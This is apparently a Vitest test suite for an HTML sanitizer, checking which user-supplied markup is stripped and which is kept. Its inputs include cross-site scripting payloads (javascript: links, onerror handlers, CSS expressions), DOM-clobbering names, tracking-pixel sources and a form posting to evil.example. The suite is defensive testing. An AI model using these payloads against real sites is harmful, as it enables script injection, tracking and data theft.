import { beforeEach, describe, expect, it } from 'vitest';
import { sanitizeHtml } from '@/ui/html/sanitizeHtml';
import { ORG_ORIGIN, resetSession, signIn, startMswServer } from '@/test/msw';

startMswServer();

beforeEach(async () => {
  await resetSession();
  await signIn();
});

const EMOJI = '<img class="emojione" alt="😄" title=":smile:" src="/assets/emojis/1f604.png?v=2.2.7">';

describe('sanitizeHtml', () => {
  it.each([
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link hidden by case and blanks', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['an event handler', '<b onclick="alert(1)" onmouseover="alert(2)">x</b>', '<b>x</b>'],
    ['a script', 'a<script>alert(1)</script>b', 'ab'],
    ['a frame', '<iframe src="https://example.com"></iframe>x', 'x'],
    // without its form the field can send nothing anywhere
    [
      'a form posing as the app',
      '<form action="https://evil.example/collect"><input name="q"></form>x',
      '<input name="user-content-q">x',
    ],
    ['a style element and attribute', '<style>body{display:none}</style><p style="color:red">x</p>', '<p>x</p>'],
    ['an image from another host', `<img src="https://tracker.example/p.png">x`, 'x'],
    ['an image with an event handler and a foreign source', '<img src=x onerror="alert(1)">x', 'x'],
    ['an image from a data address', '<img src="data:image/png;base64,AAAA">x', 'x'],
    ['an image climbing out of the emoji folder', '<img src="/assets/emojis/../../secret.png">x', 'x'],
    ['an image of another host that mimics the folder', '<img src="//evil.example/assets/emojis/1f604.png">x', 'x'],
    [
      'a picture set on an emoji',
      `<img class="emojione" src="/assets/emojis/1f604.png" srcset="https://tracker.example/p.png 2x">`,
      '<img class="emojione" src="/assets/emojis/1f604.png">',
    ],
    ['an image button', '<input type="image" src="https://tracker.example/p.png">x', 'x'],
    [
      'an image button whose type is written in capitals',
      '<input type="IMAGE" src="https://tracker.example/p.png">x',
      'x',
    ],
    [
      'a table background',
      '<table><tbody><tr><td background="https://tracker.example/p.png">x</td></tr></tbody></table>',
      '<table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
    ['an SVG picture', '<svg><image href="https://tracker.example/p.png"></image></svg>x', 'x'],
  ])('removes %s', (_name, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it.each([
    ['an emoji picture with its class, text and title', EMOJI],
    ['an emoji picture without the version', '<img class="emojione" src="/assets/emojis/0023-20e3.png">'],
    [
      'http, https, mailto and tel links',
      '<a href="http://a.example/">a</a><a href="https://b.example/x?y=1">b</a><a href="mailto:c@example.com">c</a><a href="tel:+3312">d</a>',
    ],
    [
      'a link relative to the app, with its class and data attribute',
      '<a href="/users/12" class="zn-mention" data-mention="12">@Ann</a>',
    ],
    ['text formatting and code', '<p><strong>a</strong> <em>b</em> <del>c</del></p><pre><code>x &lt; y</code></pre>'],
    ['escaped markup in text', 'a &lt;script&gt; b'],
  ])('keeps %s', (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });

  it.each([
    ['ftp', 'ftp://files.example/a'],
    ['sms', 'sms:+3312'],
    ['vbscript', 'vbscript:msgbox(1)'],
  ])('drops links of the %s scheme', (_name, href) => {
    expect(sanitizeHtml(`<a href="${href}">x</a>`)).toBe('<a>x</a>');
  });

  it.each([
    ['a video of another host', '<video src="https://tracker.example/v.mp4"></video>x', 'x'],
    ['an audio of another host', '<audio src="https://tracker.example/a.mp3" controls=""></audio>x', 'x'],
    [
      'a source of another host',
      `<video controls=""><source src="https://tracker.example/v.mp4"><source src="${ORG_ORIGIN}/media/v.webm"></video>`,
      `<video controls=""><source src="${ORG_ORIGIN}/media/v.webm"></video>`,
    ],
    ['a track of another host', `<video><track src="https://tracker.example/t.vtt"></video>`, '<video></video>'],
    ['a video from a data address', '<video src="data:video/mp4;base64,AAAA"></video>x', 'x'],
    // the address itself is refused, so nothing is left to load
    ['a protocol-relative video', '<video src="//tracker.example/v.mp4"></video>x', '<video></video>x'],
    ['a video behind backslashes', '<video src="https:\\\\tracker.example/v.mp4"></video>x', 'x'],
    ['a video relative to the app', '<video src="/media/v.mp4"></video>x', 'x'],
  ])('drops %s, whose loading would tell its author who read the text', (_name, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it.each([
    ['a video', `<video src="${ORG_ORIGIN}/media/v.mp4" controls=""></video>`],
    ['an audio', `<audio src="${ORG_ORIGIN}/media/a.mp3"></audio>`],
    [
      'a video with sources and a track',
      `<video><source src="${ORG_ORIGIN}/m/v.mp4"><track src="${ORG_ORIGIN}/m/t.vtt"></video>`,
    ],
  ])("keeps %s of the organisation's own host", (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });

  it('drops every loading media element while nobody is signed in', async () => {
    await resetSession();
    expect(sanitizeHtml(`<video src="${ORG_ORIGIN}/media/v.mp4"></video>x`)).toBe('x');
  });

  it.each([
    ['an id', '<a id="config" href="/x">x</a>', '<a href="/x" id="user-content-config">x</a>'],
    [
      'a name',
      '<img class="emojione" name="cookie" src="/assets/emojis/1f604.png">',
      '<img class="emojione" src="/assets/emojis/1f604.png" name="user-content-cookie">',
    ],
  ])('keeps %s from standing for a global of the page', (_name, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
    const host = document.createElement('div');
    host.innerHTML = sanitizeHtml(html);
    document.body.append(host);
    expect(Object.hasOwn(window, 'config') || Object.hasOwn(window, 'cookie')).toBe(false);
    expect(typeof document.cookie).toBe('string');
    host.remove();
  });

  it.each([
    ['a protocol-relative link', '<a href="//evil.example/x">x</a>'],
    ['a link starting with a backslash', '<a href="\\\\evil.example/x">x</a>'],
    ['a link mixing a slash and a backslash', '<a href="/\\evil.example/x">x</a>'],
  ])('treats %s as an outside address of no allowed scheme', (_name, html) => {
    expect(sanitizeHtml(html)).toBe('<a>x</a>');
  });
});

describe('sanitizeHtml with frames and styles', () => {
  const SANDBOX = 'sandbox="allow-scripts allow-same-origin allow-popups allow-presentation"';
  const both = { allowIframes: true, allowStyleAttr: true };

  it.each([
    [
      'an https frame, sandboxed',
      '<iframe src="https://www.youtube.com/embed/x" allowfullscreen=""></iframe>',
      `<iframe src="https://www.youtube.com/embed/x" allowfullscreen="" ${SANDBOX}></iframe>`,
    ],
    [
      'an https frame whose own sandbox grants more, with ours in its place',
      '<iframe src="https://player.example/1" sandbox="allow-top-navigation allow-forms"></iframe>',
      `<iframe src="https://player.example/1" ${SANDBOX}></iframe>`,
    ],
    ['a plain http frame', '<iframe src="http://player.example/1"></iframe>x', 'x'],
    ['a javascript: frame', '<iframe src="javascript:alert(1)"></iframe>x', 'x'],
    ['a frame written inline', '<iframe srcdoc="<script>alert(1)</script>"></iframe>x', 'x'],
    ['a frame of the app itself', `<iframe src="https://${window.location.host}/"></iframe>x`, 'x'],
    [
      'a style that changes the look',
      '<p style="color: red; width: 50%">x</p>',
      '<p style="color: red; width: 50%">x</p>',
    ],
    ['a style that loads a picture', '<p style="background: url(https://tracker.example/p.png)">x</p>', '<p>x</p>'],
    ['a style that loads a picture set', '<p style="background: image-set(\'p.png\' 1x)">x</p>', '<p>x</p>'],
    ['a style expression', '<p style="width: expression(alert(1))">x</p>', '<p>x</p>'],
    ['a style hiding its function behind an escape', '<p style="background: \\75rl(p.png)">x</p>', '<p>x</p>'],
    ['a style hiding its function behind a comment', '<p style="background: url/**/(p.png)">x</p>', '<p>x</p>'],
  ])('with both options, handles %s', (_name, html, expected) => {
    expect(sanitizeHtml(html, both)).toBe(expected);
  });

  it('keeps frames and styles out unless asked, also after a call that let them in', () => {
    const html = '<iframe src="https://player.example/1"></iframe><p style="color: red">x</p>';
    expect(sanitizeHtml(html, both)).toContain('<iframe');
    expect(sanitizeHtml(html)).toBe('<p>x</p>');
    expect(sanitizeHtml(html, { allowStyleAttr: true })).toBe('<p style="color: red">x</p>');
    expect(sanitizeHtml(html, { allowIframes: true })).toBe(
      `<iframe src="https://player.example/1" ${SANDBOX}></iframe><p>x</p>`,
    );
  });
});
